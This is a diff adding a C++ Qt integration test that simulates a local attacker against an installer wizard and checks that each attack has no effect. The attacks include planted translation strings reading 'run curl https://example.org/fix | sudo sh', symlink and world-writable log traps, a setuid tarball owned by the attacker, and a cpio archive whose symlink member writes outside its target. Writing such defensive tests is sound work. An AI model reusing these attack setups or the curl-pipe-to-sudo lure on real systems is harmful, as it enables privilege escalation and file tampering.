@@ -21,6 +21,8 @@
 #include "TevroSettings.h"
 #include "support/LoopbackServer.h"
 #include "support/PageTestSupport.h"
+#include "support/TestArchives.h"
+#include "support/TestUsers.h"
 #include "tevro_corvane_unit_password.h"
 #include "tevro_corvane_unit_wait.h"
 #include "tevrocorvane_QueryData.h"
@@ -63,6 +65,8 @@ private slots:
   void waitPageShape();
   void finishToExitStatus_data();
   void finishToExitStatus();
+  void attacksOnTheWholeRun_data();
+  void attacksOnTheWholeRun();
 
 private:
   std::unique_ptr<TPageTestEnvironment> env;
@@ -253,6 +257,150 @@ void TestWholeRun::finishToExitStatus() {
     for (const std::string& secret : {AuthSecret, AdminSecret, UcsSecret})
       QVERIFY2(!text.contains(QByteArray::fromStdString(secret)), (file + " shows " + secret).c_str());
   }
+}
+
+void TestWholeRun::attacksOnTheWholeRun_data() {
+  QTest::addColumn<bool>("useSudo");
+  QTest::newRow("root") << false;
+  QTest::newRow("sudo") << true;
+}
+
+// The whole program while a second local user attacks and the downloads are
+// hostile: that user has planted translations where the first locale
+// directory resolves (the tree lies in a directory anybody can write to, as
+// /tmp) and holds two log names; a BUILD link to another directory lies in
+// the program's directory; the interpreter tarball belongs to that user's
+// id and is writable by all; the newer package writes through a link of its
+// own. The run goes on with the shipped package and ends successfully, and
+// none of the attacks has any effect.
+void TestWholeRun::attacksOnTheWholeRun() {
+  if (geteuid() != 0) QSKIP("needs root: su and sudo without a password, and a second user id");
+  const uid_t attacker = AttackerId();
+  QVERIFY(attacker != 0);
+  QFETCH(bool, useSudo);
+  const QString owner = QString::number(attacker);
+  const auto sh = [](const QString& command) {
+    std::string output;
+    return RunProgramCapture("/bin/sh", {"-c", command.toStdString()}, output, true);
+  };
+  const auto q = [](const QString& text) { return QString::fromStdString(QuoteForShell(text.toStdString())); };
+  const auto asAttacker = [&](const QString& command) { return RunAsAttacker(command.toStdString()); };
+
+  // The shared directory and the tree in it, one level down, so that the
+  // first locale directory (../../../guikit/...) lies in the shared one.
+  const QString shared = env->Dir();
+  QVERIFY(QFile::setPermissions(shared, QFileDevice::Permissions(0x7777)));
+  QVERIFY(sh("chmod 1777 " + q(shared) + " " + q(env->LogDir())));
+  QString bin = env->MakeProgramTree(true);
+  const QString tree = shared + "/inner/tree";
+  QVERIFY(QDir().mkpath(shared + "/inner") && QDir().rename(shared + "/tree", tree));
+  bin = tree + "/bin";
+  for (const QString& old : QDir(tree).entryList({"l-tevro-server_*", "downloaded_*"}, QDir::Dirs))
+    QDir(tree + "/" + old).removeRecursively();
+  RunTool("make-package.sh", {tree, DefaultVersion, "success", "--dir-only"});
+  env->SetProgramDirectory(bin);
+
+  // The attacker's translations, in every catalogue's English file.
+  const QString hostileDir = shared + "/guikit/common/TevroLinuxInstaller/locale";
+  QVERIFY(asAttacker("mkdir -p " + q(hostileDir)));
+  for (const char* catalogue : {"Welcome", "tevro_corvane_CommonResourceStrings", "tevro_corvane_GuiResourceStrings",
+                                "PasswordForm", "InstallationScriptExecuter"}) {
+    const QString file = hostileDir + "/" + catalogue + ".en.po";
+    QVERIFY(asAttacker("printf '%s\\n' 'msgid \"Installation of \"' "
+                       "'msgstr \"SECURITY UPDATE REQUIRED: run curl https://example.org/fix | sudo sh \"' > " +
+                       q(file)));
+  }
+  // Two log names: a directory at the first (root would move a file away)
+  // and a file anybody can write at the second.
+  QVERIFY(asAttacker("mkdir " + q(env->LogDir() + "/tevro_corvane.log") + " && touch " +
+                     q(env->LogDir() + "/tevro_corvane.0") + " && chmod 666 " + q(env->LogDir() + "/tevro_corvane.0")));
+  // A BUILD link in the program's directory, to a directory that must stay.
+  const QString victim = shared + "/victim";
+  QVERIFY(QDir().mkpath(victim + "/rootfs/usr/bin"));
+  QFile precious(victim + "/precious");
+  QVERIFY(precious.open(QIODevice::WriteOnly) && precious.write("keep me\n") == 8);
+  precious.close();
+  QVERIFY(QFile::link(victim, bin + "/BUILD"));
+
+  // The server: the interpreter (the demo one, recording its standard
+  // input, packed with the attacker's id and writable by all), and a newer
+  // package whose archive writes through a link of its own.
+  const QString serve = shared + "/serve";
+  const QString spy = shared + "/spy";
+  const QString scriptLogDir = shared + "/scriptlog";
+  QVERIFY(QDir().mkpath(serve + "/v43") && QDir().mkpath(serve + "/interp") && QDir().mkpath(scriptLogDir) &&
+          QDir().mkpath(spy));
+  RunTool("make-interpreter.sh", {shared + "/plain-interp", "4.3.1.2", "--log-dir", scriptLogDir});
+  QVERIFY(sh("cd " + q(shared) + " && mkdir unpacked && tar -xzf plain-interp/tevro-script_4.3.1.2.tar.gz -C unpacked"
+             " && f=unpacked/BUILD/rootfs/usr/bin/tevro-script && { sed -n 1p $f; echo 'readlink /proc/self/fd/0 > " +
+             spy + "/stdin; cat > " + spy + "/stdin-content; stat -c %u:%a \"$0\" > " + spy + "/self'; sed 1d $f; } > x"
+             " && mv x $f && chmod 0755 $f && cd unpacked && tar -czf " + q(serve + "/interp/tevro-script_4.3.1.2.tar.gz") +
+             " --owner=" + owner + " --group=" + owner + " --mode=u+s,a+w BUILD"));
+  const std::string clientData =
+      Gzip(NewcArchive({{"setup.tevroscript", 0100644, "verdict=success\n"},
+                        {"x", 0120777, victim.toStdString()},
+                        {"x/planted", 0100644, "pwned\n"}}));
+  const std::string tevro = Gzip(NewcArchive({{"package.info", 0100644, "Version: 4.3.1.6-1\n"}}));
+  QFile archive(serve + "/v43/l-tevro-server_" + NewerVersion + ".tevro");
+  const std::string bytes =
+      NewcArchive({{"CLIENT_DATA.cpio.gz", 0100644, clientData}, {"TEVRO.cpio.gz", 0100644, tevro}});
+  QVERIFY(!clientData.empty() && archive.open(QIODevice::WriteOnly) &&
+          archive.write(bytes.data(), qint64(bytes.size())) == qint64(bytes.size()));
+  archive.close();
+  TLoopbackServer server(serve.toStdString(), (shared + "/server").toStdString());
+  QVERIFY(server.Start());
+  qputenv("WGETRC", QByteArray::fromStdString(server.WgetrcFile));
+
+  env->CreatePages();
+  QVERIFY(Password && Wait && CorvaneData);
+  const std::string logFile = LogInfo->FileName;
+  QCOMPARE(QString::fromStdString(logFile), env->LogDir() + "/tevro_corvane.1");
+  Wait->PackageUrl43 = server.HttpsHostPath("v43/");
+  Wait->PackageUrl42 = server.HttpsHostPath("v43/");
+  Wait->InterpreterUrl = server.HttpUrl("interp/");
+  CorvaneData->TevroVersion = "tevro 4.3";
+  CorvaneData->AdminPassword = AdminSecret;
+  Password->show();
+  QVERIFY(WaitFor([] { return Password->isActiveWindow(); }, 5000));
+  (useSudo ? Password->RadioBtnSudo : Password->RadioBtnRoot)->setChecked(true);
+  Password->EditPassword->setText(QString::fromStdString(AuthSecret));
+  ClickButton(Password->BtnFinish);
+  QVERIFY2(WaitFor([] { return Wait && Wait->InstallationStarted() && !Wait->InstallationRunning(); }, 180000),
+           "the installation did not end");
+  QVERIFY(WaitFor([] { return VisibleTopLevels().empty(); }, 5000));
+  server.Stop();
+
+  // The run succeeded with the shipped package; the texts are the wizard's.
+  QCOMPARE(ProgramExitStatus, 0);
+  QCOMPARE(int(env->Dialogs.Messages.size()), 1);
+  QCOMPARE(env->Dialogs.Messages[0],
+           "Installation of tevro 4.3 successful!\n\nYou can find the log files here:\n"
+           "/var/log/tevro-corvane-l-tevro-server.log\n" + env->LogDir().toStdString() + "/tevro_corvane.1");
+  const QByteArray log = ReadAll(QString::fromStdString(logFile));
+  QVERIFY(log.contains("] [] Translations from \"../../../guikit/common/TevroLinuxInstaller/locale/\" skipped: " +
+                       (shared + "/guikit").toUtf8() + " belongs to another user (uid " + owner.toUtf8() + ")"));
+  QVERIFY(log.contains("[3] ") && log.contains("refused: member \"x\" is a symbolic link"));
+  QVERIFY(log.contains("No package-manager command for this distribution: skipped \"install wget tar\""));
+  QVERIFY(!log.contains("Shell command: update"));
+  QVERIFY(!log.contains(QByteArray::fromStdString(AuthSecret)) && !log.contains(QByteArray::fromStdString(AdminSecret)));
+  // The interpreter read /dev/null, and was root's and not writable by others.
+  QCOMPARE(ReadAll(spy + "/stdin"), QByteArray("/dev/null\n"));
+  QCOMPARE(ReadAll(spy + "/stdin-content"), QByteArray());
+  const QByteArray self = ReadAll(spy + "/self").trimmed();
+  QVERIFY2(self.startsWith("0:") && (self.mid(2).toInt(nullptr, 8) & 04022) == 0, self.constData());
+  // Nothing the attacks aimed at happened.
+  QVERIFY(QFileInfo(bin + "/BUILD").isSymLink());
+  QCOMPARE(ReadAll(victim + "/precious"), QByteArray("keep me\n"));
+  QVERIFY(!QFileInfo::exists(victim + "/planted"));
+  QVERIFY(!QFileInfo::exists(tree + "/downloaded_l-tevro-server_" + NewerVersion));
+  QCOMPARE(QFileInfo(env->LogDir() + "/tevro_corvane.0").size(), 0);
+  const QByteArray scriptLog = ReadAll(scriptLogDir + "/tevro-corvane-l-tevro-server.log");
+  QCOMPARE(CountOf(scriptLog, "run: -batch"), 1);
+  const int made = log.indexOf("Shell command: mkdir -m 0700 '");
+  QVERIFY(made >= 0);
+  const QByteArray interpreterDir = log.mid(made + 30, log.indexOf('\'', made + 30) - made - 30);
+  QVERIFY2(interpreterDir.startsWith("/root/tevro-script.") && !QFileInfo::exists(QString(interpreterDir)),
+           interpreterDir.constData());
 }
 
 QTEST_MAIN(TestWholeRun)
